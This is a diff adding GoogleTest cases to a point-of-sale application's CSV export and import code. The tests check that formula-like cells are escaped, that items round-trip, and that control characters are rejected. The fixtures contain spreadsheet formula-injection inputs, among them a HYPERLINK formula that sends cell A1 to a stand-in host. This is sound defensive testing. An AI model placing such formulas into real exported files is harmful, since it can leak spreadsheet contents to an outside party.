@@ -12,6 +12,8 @@
 #include "bpl/data/ZelData.h"
 #include "bpl/settings/CliConfig.h"
 #include "bpl/setup/ZelCsvFiles.h"
+#include "bpl/setup/ZelItemEdit.h"
+#include "common/Currency.h"
 #include "ui/setup/DataExport.h"
 
 namespace {
@@ -192,6 +194,161 @@ TEST_F(SalesCsv, TheItemExport) {
     const auto rows = Csv(dir.file("all.csv"));
     EXPECT_NE(std::find(rows.begin(), rows.end(), "TG1|Tea, green|3.20"), rows.end());
     EXPECT_EQ(opened, (std::vector<std::string>{dir.file("head.csv"), dir.file("all.csv")}));
+}
+
+// ---- cells a spreadsheet opens: text that reads as a formula is written as text, and the
+// item import reads back what the item export wrote.
+
+struct CsvCells : SalesCsv {
+    // "Import PLUs from Excel" with the manager's code, the file chosen in the dialog.
+    void Import(const std::string& path) {
+        uitest::WhenReady([] { return qobject_cast<QFileDialog*>(QApplication::activeModalWidget()) != nullptr; },
+                          [path] {
+                              auto* d = qobject_cast<QFileDialog*>(QApplication::activeModalWidget());
+                              d->selectFile(QString::fromStdString(path));
+                              QMetaObject::invokeMethod(d, "accept");
+                          });
+        codes = {"1"};
+        Welcome().Item("ImportPLUsfromExcel1")->trigger();
+    }
+    void ImportText(const std::string& text) {
+        postest::WriteFile(dir.file("items.csv"), text);
+        Import(dir.file("items.csv"));
+    }
+    // The item export with data of the names to path, through the export form.
+    void ExportItems(const std::string& names, const std::string& path) {
+        Config().UI.LastCsvPluFields = names;
+        TfExportForm& f = Open(6);
+        yesNoAnswer = true;
+        uitest::WhenReady([] { return qobject_cast<QFileDialog*>(QApplication::activeModalWidget()) != nullptr; },
+                          [path] {
+                              auto* d = qobject_cast<QFileDialog*>(QApplication::activeModalWidget());
+                              d->selectFile(QString::fromStdString(path));
+                              QMetaObject::invokeMethod(d, "accept");
+                          });
+        f.RzBitBtn5->click();
+        made.reset();
+    }
+    // code|caption|price1 of the items, the caption as Python writes a string literal.
+    std::vector<std::string> Items(const std::string& codes) {
+        return PythonLines("import dbfread,sys\n"
+                           "want = sys.argv[2].split(',')\n"
+                           "for r in dbfread.DBF(sys.argv[1],encoding='cp1252'):\n"
+                           "  if r['PLU_NUM'].strip() in want:\n"
+                           "    print(r['PLU_NUM'].strip()+'|'+repr(r['CAPTION'].rstrip())+'|'+str(r['PRICE1']))\n",
+                           {data + "/PLU__100.DBF", codes});
+    }
+    std::string ItemTable() { return data + "/PLU__100.DBF"; }
+};
+
+// Whether a spreadsheet would read the cell as a formula: it starts with one of its leads
+// and is not a plain number.
+bool ReadsAsFormula(const std::string& cell) {
+    if (cell.empty() || std::string("=+-@\t\r").find(cell[0]) == std::string::npos) return false;
+    Currency c;
+    return !Currency::TryParse(cell, c);
+}
+
+// sales.csv: a typed line description and a column title that read as formulas are
+// written as text ("'" in front); money keeps its sign and stays a number.
+TEST_F(CsvCells, FormulaLookingTextIsWrittenAsTextAndNumbersStayNumbers) {
+    Sale("      201", "PUR", "20261214",
+         {{"1", "=HYPERLINK(\"http://x.example/?\"&A1,\"x\")", "4", "F"},
+          {"2", "+SUM(A1:A9)", "-2.5", "F"},
+          {"3", "-x", "1", "F"},
+          {"4", "@cmd", "1", "F"},
+          {"5", "'=y", "1", "F"},
+          {"6", "-2.50", "1", "F"},
+          {"7", "'Tis", "1", "F"}});
+    TfExportForm& f = Open(4);
+    f.dtExcelStart->setDate(QDate(2026, 12, 14));
+    f.dtExcelEnd->setDate(QDate(2026, 12, 14));
+    Export(f, "DESC", "=1+1");
+    Export(f, "LINETOT", "Total");
+    f.btnExcel->click();
+    ASSERT_EQ(opened.size(), 1u);
+    const auto rows = Csv(opened[0]);
+    EXPECT_EQ(rows, (std::vector<std::string>{"'=1+1|Total",
+                                              "'=HYPERLINK(\"http://x.example/?\"&A1,\"x\")|    4.00",
+                                              "'+SUM(A1:A9)|   -2.50",
+                                              "'-x|    1.00",
+                                              "'@cmd|    1.00",
+                                              "''=y|    1.00",
+                                              "-2.50|    1.00",
+                                              "'Tis|    1.00"}));
+    for (const auto& row : rows)
+        for (size_t at = 0, bar; at <= row.size(); at = bar + 1) {
+            bar = std::min(row.find('|', at), row.size());
+            EXPECT_FALSE(ReadsAsFormula(TrimmedText(row.substr(at, bar - at)))) << row;
+        }
+}
+
+// plu.csv read back by the import: captions that read as formulas, quoted commas, a quoted
+// line break and a negative price come back as they were stored.
+TEST_F(CsvCells, TheItemExportReadsBackThroughTheImport) {
+    const std::vector<std::pair<std::string, std::string>> items = {
+        {"F1", "=HYPERLINK(\"\"http://x.example/\"\"&A1,\"\"x\"\")"},
+        {"F2", "+1"}, {"F3", "-x"}, {"F4", "@x"}, {"F5", "'=quoted"}, {"F6", "'Tis"},
+        {"F7", "Tea, green"}, {"F8", "Line one\r\nLine two"}, {"F9", "-2.50"}};
+    std::string file = "plu_num,caption,price1\r\n";
+    for (const auto& [code, caption] : items) file += code + ",\"" + caption + "\",-2.50\r\n";
+    ImportText(file);
+    ASSERT_TRUE(messages.empty()) << messages.front();
+    const std::vector<std::string> stored = Items("F1,F2,F3,F4,F5,F6,F7,F8,F9");
+    ASSERT_EQ(stored.size(), items.size());
+    EXPECT_NE(std::find(stored.begin(), stored.end(), "F8|'Line one\\r\\nLine two'|-2.5"), stored.end());
+    EXPECT_NE(std::find(stored.begin(), stored.end(), "F1|'=HYPERLINK(\"http://x.example/\"&A1,\"x\")'|-2.5"), stored.end());
+
+    ExportItems("plu_num,caption,price1", dir.file("out.csv"));
+    const std::string written = postest::ReadFile(dir.file("out.csv"));
+    EXPECT_NE(written.find("\r\nF8,\"Line one\r\nLine two\",-2.50\r\n"), std::string::npos) << written;
+    EXPECT_NE(written.find("\r\nF9,-2.50,-2.50\r\n"), std::string::npos) << written;
+    for (const auto& row : Csv(dir.file("out.csv")))
+        for (size_t at = 0, bar; at <= row.size(); at = bar + 1) {
+            bar = std::min(row.find('|', at), row.size());
+            EXPECT_FALSE(ReadsAsFormula(row.substr(at, bar - at))) << row;
+        }
+
+    // the captions changed, then the exported file imported: every caption as it was
+    std::string changed = "plu_num,caption,price1\r\n";
+    for (const auto& item : items) changed += item.first + ",Changed,1\r\n";
+    ImportText(changed);
+    ASSERT_NE(Items("F1,F2,F3,F4,F5,F6,F7,F8,F9"), stored);
+    messages.clear();
+    Import(dir.file("out.csv"));
+    EXPECT_TRUE(messages.empty()) << messages.front();
+    EXPECT_EQ(Items("F1,F2,F3,F4,F5,F6,F7,F8,F9"), stored);
+}
+
+// A control character in a value is refused where it stands (its line, its column); a
+// bad cell is quoted to 60 characters at most; nothing changes.
+TEST_F(CsvCells, ControlBytesAreRefusedWithLineAndColumn) {
+    const std::string image = postest::ReadFile(ItemTable());
+    const std::string head = "plu_num,caption,price1\r\n";
+    const std::string huge(70000, '7');
+    const std::string sixty = std::string(60, '7') + "...";
+    const struct {
+        std::string Text;
+        std::string Message;
+    } cases[] = {
+        {head + "1,Flat\x1bWhite,1\r\n", "Line 2, column 2 (caption): the control character 0x1B cannot be imported."},
+        {head + std::string("1,Flat\0White,1\r\n", 16), "Line 2, column 2 (caption): the control character 0x00 cannot be imported."},
+        {head + "1,\"Flat\rWhite\",1\r\n", "Line 2, column 2 (caption): the control character 0x0D cannot be imported."},
+        {head + "N1,\"two\r\nlines\",1\r\nN2,\"one\r\nand\x07\",1\r\n",
+         "Line 5, column 2 (caption): the control character 0x07 cannot be imported."},
+        {head + "\x1b" "1,Flat White,1\r\n", "Line 2, column 1 (plu_num): the control character 0x1B cannot be imported."},
+        {head + "1,Flat White," + huge + "\r\n", "Line 2: \"" + sixty + "\" is not a number."},
+        {"plu_num,CONDIMENT\r\n1,y" + huge + "\r\n", "Line 2: \"y" + sixty.substr(0, 59) + "...\" is not true or false."},
+        {head + "1," + huge + ",1\r\n", "Line 2: \"" + sixty + "\" is longer than CAPTION (50)."},
+        {head + "1,\"Flat,1\r\n2,White,1\r\n", "Line 2: a double quote is not closed."},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.Message);
+        messages.clear();
+        ImportText(c.Text);
+        EXPECT_EQ(messages, std::vector<std::string>{"Error: " + c.Message + " Nothing was imported."});
+        EXPECT_TRUE(postest::ReadFile(ItemTable()) == image);
+    }
 }
 
 } // namespace
